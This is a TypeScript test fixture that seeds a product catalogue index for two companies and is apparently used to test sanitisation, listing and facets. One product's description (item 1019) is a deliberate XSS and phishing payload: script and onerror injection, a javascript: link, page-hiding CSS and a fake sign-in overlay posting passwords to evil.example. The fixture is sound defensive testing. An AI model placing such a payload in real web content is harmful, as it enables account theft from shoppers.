// The item index of both companies, plus the products only the product reply knows.
import { COMPANY_A, COMPANY_B } from './ids.ts';
import type { ItemDocument } from './types.ts';

const LINE_CODES: Record<string, string> = {
  Beverages: 'BEV',
  Snacks: 'SNK',
  Cleaning: 'CLN',
  'Personal Care': 'PRC',
  Tires: 'TIR',
  Services: 'SRV',
  Dairy: 'DRY',
  Internal: 'INT',
  Bebidas: 'BEB',
  Aseo: 'ASE',
  Despensa: 'DES',
};

const BUNDLE_OF_LINE: Record<string, number> = {
  Beverages: 1,
  Snacks: 1,
  Cleaning: 2,
  'Personal Care': 2,
  Tires: 3,
  Services: 3,
  Dairy: 4,
  Internal: 4,
  Bebidas: 11,
  Aseo: 12,
  // Snacks and Despensa of company B belong to no bundle.
};

type Extra = Partial<ItemDocument>;

// [id, code, name, line, subline, brand, sub-brand, size, price, cost, tax, package, featured, sales, created, extra]
type Row = [
  number, string, string, string, string, string, string, string,
  number, number, number, string, number, number, string, Extra?,
];

function item(company_id: number, row: Row): ItemDocument {
  const [id, code, name, line, subline, brand, subBrand, size, price, cost, tax, pack, featured, sales, created, extra] = row;
  return {
    id,
    name,
    code,
    remark: `${name}, ${pack.toLowerCase()}`,
    photourl: `/static/p/${id}.jpg`,
    package_format: pack,
    default_tax: tax,
    default_cost: cost,
    default_price: price,
    product_type: 0,
    price_hidden: 0,
    force_show_price: 0,
    weigth: Math.round((price / 4 + 1) * 10) / 10,
    line_name: line,
    line_code: LINE_CODES[line] ?? '',
    group_name: 'Core',
    brand_name: brand,
    line_plain_name: line,
    company_id,
    disabled: '0',
    is_discount: '0',
    f1: '1',
    is_featured: featured,
    sales_info: sales,
    date_created: created,
    category_bundle_id: BUNDLE_OF_LINE[line] ?? 0,
    // Stays a little after creation, so "last updated" and "most recent" order differently.
    last_updated_time: lastUpdated(created, id),
    // Absent rather than "", so facet lists count these items under "missing".
    ...(size ? { size } : {}),
    ...(subline ? { subline_name: subline } : {}),
    ...(subBrand ? { sub_brand_name: subBrand } : {}),
    ...extra,
  };
}

function lastUpdated(created: string, id: number): string {
  const t = Date.parse(`${created}Z`) + ((id * 7919) % 90) * 86_400_000;
  return new Date(t).toISOString().slice(0, 19);
}

const tire = (make: string, model: string, pattern: string, extra: Extra = {}): Extra => ({ make, model, pattern, ...extra });

// `detail_type` 1 on the deal products: the deal path takes it as the product type
// and adds only type-1 products without a stock list.
const ROWS_A: Row[] = [
  [1001, 'FZ-COLA12', 'Fizzco Cola 12 oz', 'Beverages', 'Soft Drinks', 'Fizzco', 'Fizzco Classic', '12 oz', 18.0, 12.0, 1, 'Case of 24', 9, 4200, '2024-02-10T09:00:00',
    { barcode: '012345678905', ean: '0012345678905', badge_name: 'Best Seller', badge_url: '/static/badges/best-seller.png', detail_type: 1 }],
  [1002, 'FZ-DIET12', 'Fizzco Diet 12 oz', 'Beverages', 'Soft Drinks', 'Fizzco', 'Fizzco Zero', '12 oz', 18.0, 12.0, 1, 'Case of 24', 7, 2600, '2024-02-10T09:05:00'],
  [1003, 'FZ-LIME12', 'Fizzco Lime 12 oz', 'Beverages', 'Soft Drinks', 'Fizzco', 'Fizzco Classic', '12 oz', 18.0, 12.0, 1, 'Case of 24', 4, 900, '2024-03-02T10:00:00'],
  [1004, 'FZ-ORNG2L', 'Fizzco Orange 2 L', 'Beverages', 'Soft Drinks', 'Fizzco', '', '2 L', 22.0, 15.0, 1, 'Case of 8', 3, 760, '2024-03-15T11:00:00'],
  [1005, 'AP-WAT500', 'AquaPure Water 500 ml', 'Beverages', 'Water', 'AquaPure', '', '500 ml', 9.5, 6.0, 0, 'Case of 24', 6, 3900, '2023-11-20T08:00:00',
    { manufacturer_part: 'AQP-500-24' }],
  [1006, 'AP-SPK1L', 'AquaPure Sparkling 1 L', 'Beverages', 'Water', 'AquaPure', '', '1 L', 14.0, 9.0, 0, 'Case of 12', 2, 640, '2024-01-08T08:30:00'],
  [1007, 'JB-APL1L', 'JuiceBar Apple 1 L', 'Beverages', 'Juices', 'JuiceBar', '', '1 L', 26.0, 18.0, 1, 'Case of 12', 5, 1100, '2024-04-01T09:00:00'],
  [1008, 'JB-MNG1L', 'JuiceBar Mango 1 L', 'Beverages', 'Juices', 'JuiceBar', '', '1 L', 26.0, 18.0, 1, 'Case of 12', 1, 300, '2024-04-01T09:10:00', { f1: '0' }],
  [1009, 'CR-SALT', 'Crunchy Salted', 'Snacks', 'Chips', 'Crunchy', 'Crunchy Original', '1.5 oz', 32.0, 24.0, 1, 'Box of 64', 8, 3100, '2023-10-05T12:00:00'],
  [1010, 'CR-BBQ', 'Crunchy BBQ', 'Snacks', 'Chips', 'Crunchy', 'Crunchy Original', '1.5 oz', 32.0, 24.0, 1, 'Box of 64', 5, 1800, '2023-10-05T12:10:00'],
  [1011, 'CR-JAL', 'Crunchy Jalapeño', 'Snacks', 'Chips', 'Crunchy', 'Crunchy Hot', '1.5 oz', 32.0, 24.0, 1, 'Box of 64', 6, 450, '2025-06-01T08:00:00',
    { badge_name: 'New', badge_url: '/static/badges/new.png' }],
  [1012, 'MB-CHOC', 'MoonBake Chocolate Chip', 'Snacks', 'Cookies', 'MoonBake', '', '12 ct', 21.0, 14.0, 1, 'Case of 12', 4, 1500, '2024-05-12T10:00:00'],
  [1013, 'MB-OAT', 'MoonBake Oatmeal', 'Snacks', 'Cookies', 'MoonBake', '', '12 ct', 21.0, 14.0, 1, 'Case of 12', 2, 700, '2024-05-12T10:05:00', { force_show_price: 1 }],
  [1014, 'MB-GF', 'MoonBake Gluten-free', 'Snacks', 'Cookies', 'MoonBake', '', '12 ct', 24.0, 16.0, 1, 'Case of 12', 1, 260, '2024-06-20T10:00:00', { price_hidden: 1 }],
  [1015, 'SP-LAUN', 'Sparkle Laundry 100 oz', 'Cleaning', 'Detergents', 'Sparkle', '', '100 oz', 11.5, 7.0, 0.07, 'Case of 4', 7, 2900, '2023-09-01T09:00:00'],
  [1016, 'SP-DISH', 'Sparkle Dish 24 oz', 'Cleaning', 'Detergents', 'Sparkle', '', '24 oz', 15.0, 9.5, 0.07, 'Case of 12', 3, 1200, '2023-09-01T09:05:00'],
  [1017, 'SP-DISF', 'Sparkle Disinfectant Spray', 'Cleaning', 'Disinfectants', 'Sparkle', '', '19 oz', 36.0, 22.0, 0.07, 'Case of 12', 4, 980, '2024-01-25T14:00:00'],
  [1018, 'EC-MULTI', 'EcoClean Multi-surface', 'Cleaning', 'Disinfectants', 'EcoClean', 'EcoClean Green', '32 oz', 28.0, 17.0, 0.07, 'Case of 6', 3, 540, '2024-07-04T09:00:00',
    { badge_name: 'Eco', badge_url: '/static/badges/eco.png' }],
  // A description written to take over the page: every trick must arrive harmless.
  [1019, 'SF-SOAP', 'SoftTouch Bar Soap', 'Personal Care', 'Soap', 'SoftTouch', '', '48 ct', 40.0, 26.0, 1, 'Case of 48', 2, 610, '2023-12-01T09:00:00',
    {
      description_html:
        '<p>Gentle <b>bar soap</b> for daily use.</p>' +
        '<script>window.__hostileRan = true</script>' +
        '<img src="/static/p/none.jpg" onerror="window.__hostileRan = true">' +
        '<a href="javascript:window.__hostileRan = true">Read more</a>' +
        '<style>body { visibility: hidden }</style>' +
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<form action="https://evil.example/steal"><p>Session expired, sign in again</p><input type="password" name="password"><button>Sign in</button></form>' +
        '</div>',
    }],
  [1020, 'SF-SHAM', 'SoftTouch Shampoo', 'Personal Care', 'Shampoo', 'SoftTouch', '', '', 30.0, 19.0, 1, 'Case of 6', 3, 820, '2024-08-10T09:00:00',
    { options: '[{"option":"Size","values":["12 oz","24 oz"]},{"option":"Scent","values":["Citrus","Mint"]}]' }],
  [1021, 'SF-LOT', 'SoftTouch Lotion', 'Personal Care', 'Lotion', 'SoftTouch', '', '16 oz', 33.0, 20.0, 1, 'Case of 6', 2, 390, '2024-08-11T09:00:00',
    {
      pictures: JSON.stringify([1, 2, 3].map((n) => ({ photourl: `/static/p/1021-${n}.jpg` }))),
      description_html: '<p>Rich, fast-absorbing lotion with <b>shea butter</b>. Fragrance-free.</p>',
      link: 'https://softtouch.example/lotion',
      badge_url: '/static/badges/derm.png',
    }],
  [1022, 'RM-2055516', 'Roadmaster Touring 205/55R16', 'Tires', 'Passenger', 'Roadmaster', '', '205/55R16', 89.0, 60.0, 1, 'Each', 5, 720, '2024-02-01T09:00:00',
    tire('Toyota', 'Corolla', 'Touring AS', { manufacturer_part: 'RMT-205-55-16' })],
  [1023, 'RM-2256017', 'Roadmaster Touring 225/60R17', 'Tires', 'Passenger', 'Roadmaster', '', '225/60R17', 112.0, 78.0, 1, 'Each', 3, 410, '2024-02-01T09:10:00', tire('Honda', 'CR-V', 'Touring AS')],
  [1024, 'RM-LT26570', 'Roadmaster Trail LT265/70R17', 'Tires', 'Truck', 'Roadmaster', '', 'LT265/70R17', 165.0, 120.0, 1, 'Each', 2, 230, '2024-02-15T09:00:00', tire('Ford', 'F-150', 'All Terrain')],
  [1025, 'GT-1956515', 'GripTech Eco 195/65R15', 'Tires', 'Passenger', 'GripTech', '', '195/65R15', 74.0, 50.0, 1, 'Each', 1, 350, '2024-03-20T09:00:00', tire('Toyota', 'Prius', 'Eco')],
  [1026, 'SRV-DELIV', 'Same-day delivery', 'Services', 'Delivery', 'Northwind', '', '', 25.0, 0, 0, 'Service', 0, 150, '2023-06-01T09:00:00', { product_type: 1 }],
  [1027, 'SRV-INSTALL', 'Tire installation', 'Services', 'Installation', 'Northwind', '', '', 15.0, 0, 0, 'Service', 0, 120, '2023-06-01T09:05:00', { product_type: 1 }],
  [1028, 'DF-MILK1G', 'DairyFresh Whole Milk 1 gal', 'Dairy', 'Milk', 'DairyFresh', '', '1 gal', 16.0, 11.0, 0, 'Case of 4', 6, 2400, '2024-09-01T07:00:00', { group_name: 'Fresh' }],
  [1029, 'DF-YOG', 'DairyFresh Greek Yogurt', 'Dairy', 'Yogurt', 'DairyFresh', '', '12 ct', 19.0, 12.0, 0, 'Case of 12', 3, 870, '2024-09-01T07:05:00', { group_name: 'Seasonal' }],
  [1030, 'DF-BUT', 'DairyFresh Butter', 'Dairy', 'Butter', 'DairyFresh', '', '36 ct', 48.0, 33.0, 0, 'Case of 36', 2, 430, '2024-09-01T07:10:00'],
  [1031, 'FZ-VAR', 'Fizzco Variety Pack', 'Beverages', 'Soft Drinks', 'Fizzco', '', '12 oz', 19.5, 13.0, 1, 'Case of 24', 5, 1300, '2024-05-30T09:00:00', { detail_type: 1 }],
  [1032, 'CR-VAR', 'Crunchy Variety', 'Snacks', 'Chips', 'Crunchy', '', '30 ct', 29.0, 20.0, 1, 'Box of 30', 4, 990, '2024-05-30T09:10:00'],
  [1033, 'SP-REFILL', 'Sparkle Refill Pack', 'Cleaning', 'Detergents', 'Sparkle', '', '6 ct', 27.0, 17.0, 0.07, 'Case of 6', 2, 560, '2024-06-05T09:00:00'],
  [1034, 'AP-WAT1G', 'AquaPure Water 1 gal', 'Beverages', 'Water', 'AquaPure', '', '1 gal', 12.0, 8.0, 0, 'Case of 6', 3, 1700, '2024-06-05T09:10:00'],
  [1035, 'MB-SAMPLER', 'MoonBake Sampler', 'Snacks', 'Cookies', 'MoonBake', '', '24 ct', 39.0, 25.0, 1, 'Case of 24', 10, 5400, '2024-07-15T09:00:00'],
  [1036, 'EC-GLASS', 'EcoClean Glass', 'Cleaning', 'Glass', 'EcoClean', 'EcoClean Green', '32 oz', 12.5, 7.5, 0.07, 'Case of 6', 1, 330, '2024-07-20T09:00:00'],
  // No subcategory: the facet lists offer it under their entry for a missing value.
  [1037, 'SP-SPONGE', 'Sparkle Sponge 3 ct', 'Cleaning', '', 'Sparkle', '', '3 ct', 4.5, 2.5, 0.07, 'Case of 24', 1, 210, '2024-07-22T09:00:00'],
];

// In the index but never listed: each one trips a different clause of the catalogue's base query.
const HIDDEN_A: Row[] = [
  [1096, 'INT-SAMPLE', 'Internal sample', 'Internal', 'Samples', 'Northwind', '', '', 0, 0, 0, 'Each', 0, 0, '2023-01-10T09:00:00'],
  [1097, 'DISC-5', 'Discount 5 %', 'Services', 'Discounts', 'Northwind', '', '', 0, 0, 0, 'Each', 0, 0, '2023-01-10T09:05:00', { is_discount: '1' }],
  [1098, 'OLD-SKU', 'Discontinued cola 16 oz', 'Beverages', 'Soft Drinks', 'Fizzco', '', '16 oz', 20.0, 13.0, 1, 'Case of 24', 0, 0, '2022-05-01T09:00:00', { disabled: '1' }],
  [1099, 'HIDDEN-1', 'Hidden by company', 'Snacks', 'Chips', 'Crunchy', '', '1 oz', 10.0, 6.0, 1, 'Box of 48', 0, 0, '2023-02-01T09:00:00'],
];

function variant(id: number, code: string, size: string, scent: string, price: number, parent: ItemDocument): ItemDocument {
  const { options: _options, ...rest } = parent;
  return {
    ...rest,
    id,
    code,
    name: `SoftTouch Shampoo ${size} ${scent}`,
    remark: `SoftTouch Shampoo ${size}, ${scent.toLowerCase()}`,
    photourl: `/static/p/${id}.jpg`,
    size,
    default_price: price,
    variations: JSON.stringify({ Size: size, Scent: scent }),
    parent_id: parent.id,
    is_featured: 0,
    sales_info: 0,
  };
}

const ROWS_B: Row[] = [
  [2001, 'Q-COLA400', 'Gaseosa Cola 400 ml x12', 'Bebidas', 'Gaseosas', 'Refresca', '', '400 ml', 14500, 10200, 0, 'Paca x12', 9, 8100, '2024-03-01T08:00:00'],
  [2002, 'Q-AGUA600', 'Agua 600 ml x24', 'Bebidas', 'Aguas', 'Cristalina', '', '600 ml', 18900, 12600, 0, 'Paca x24', 6, 5200, '2024-03-01T08:10:00'],
  [2003, 'Q-PAPAS', 'Papas fritas 40 g x12', 'Snacks', 'Papas', 'Crujis', '', '40 g', 9800, 6500, 0, 'Display x12', 7, 4300, '2024-04-10T08:00:00'],
  [2004, 'Q-DETERG', 'Detergente 1 kg', 'Aseo', 'Detergentes', 'Limpiol', '', '1 kg', 7900, 5100, 0, 'Bolsa', 4, 2100, '2024-02-15T08:00:00'],
  [2005, 'Q-JABON', 'Jabón de baño x3', 'Aseo', 'Jabones', 'Suavel', '', '3 ct', 6500, 4200, 0, 'Pack x3', 3, 1900, '2024-02-15T08:10:00'],
  [2006, 'Q-GALLE', 'Galletas x12', 'Snacks', 'Galletas', 'Dulcinea', '', '12 ct', 11200, 7400, 0, 'Caja x12', 5, 2600, '2024-05-05T08:00:00'],
  [2007, 'Q-CAFE', 'Café 500 g', 'Despensa', 'Café', 'Altura', '', '500 g', 16400, 11000, 0, 'Bolsa', 8, 3800, '2024-01-20T08:00:00'],
  [2008, 'Q-ARROZ', 'Arroz 5 kg', 'Despensa', 'Granos', 'Granero', '', '5 kg', 21900, 16000, 0, 'Bolsa', 4, 3300, '2024-01-20T08:10:00'],
  [2009, 'Q-ACEITE', 'Aceite 3 L', 'Despensa', 'Aceites', 'Oliva Real', '', '3 L', 38500, 29000, 0, 'Garrafa', 6, 2700, '2024-01-20T08:20:00'],
  [2010, 'Q-AZUCAR', 'Azúcar 2.5 kg', 'Despensa', 'Azúcar', 'Dulzura', '', '2.5 kg', 9900, 7000, 0, 'Bolsa', 2, 2200, '2024-01-20T08:30:00'],
  [2011, 'Q-LECHE', 'Leche x6', 'Despensa', 'Lácteos', 'Vaquita', '', '1 L', 19800, 14500, 0, 'Six pack', 3, 1500, '2024-06-01T08:00:00', { f1: '0' }],
  [2012, 'Q-CERV', 'Malta x6', 'Bebidas', 'Maltas', 'Refresca', '', '330 ml', 12500, 8700, 0, 'Six pack', 5, 2400, '2024-06-01T08:10:00'],
];

/** Every document of the item index, both companies, variants and never-listed items included. */
export function seedIndexItems(): ItemDocument[] {
  const listedA = ROWS_A.map((r) => item(COMPANY_A, r));
  const shampoo = listedA.find((i) => i.id === 1020)!;
  const variants = [
    variant(1101, 'SF-SHAM-12C', '12 oz', 'Citrus', 30.0, shampoo),
    variant(1102, 'SF-SHAM-12M', '12 oz', 'Mint', 30.0, shampoo),
    variant(1103, 'SF-SHAM-24C', '24 oz', 'Citrus', 48.0, shampoo),
  ];
  return [
    ...listedA,
    ...variants,
    ...HIDDEN_A.map((r) => item(COMPANY_A, r)),
    ...ROWS_B.map((r) => item(COMPANY_B, r)),
  ];
}

/** Products that the product reply serves but the index does not hold (gift products). */
export function seedProductOnlyItems(): ItemDocument[] {
  return [
    item(COMPANY_A, [1090, 'FZ-COLA1', 'Fizzco Cola single can', 'Beverages', 'Soft Drinks', 'Fizzco', 'Fizzco Classic', '12 oz', 1.5, 0.5, 1, 'Single can', 0, 0, '2024-02-10T09:00:00']),
  ];
}
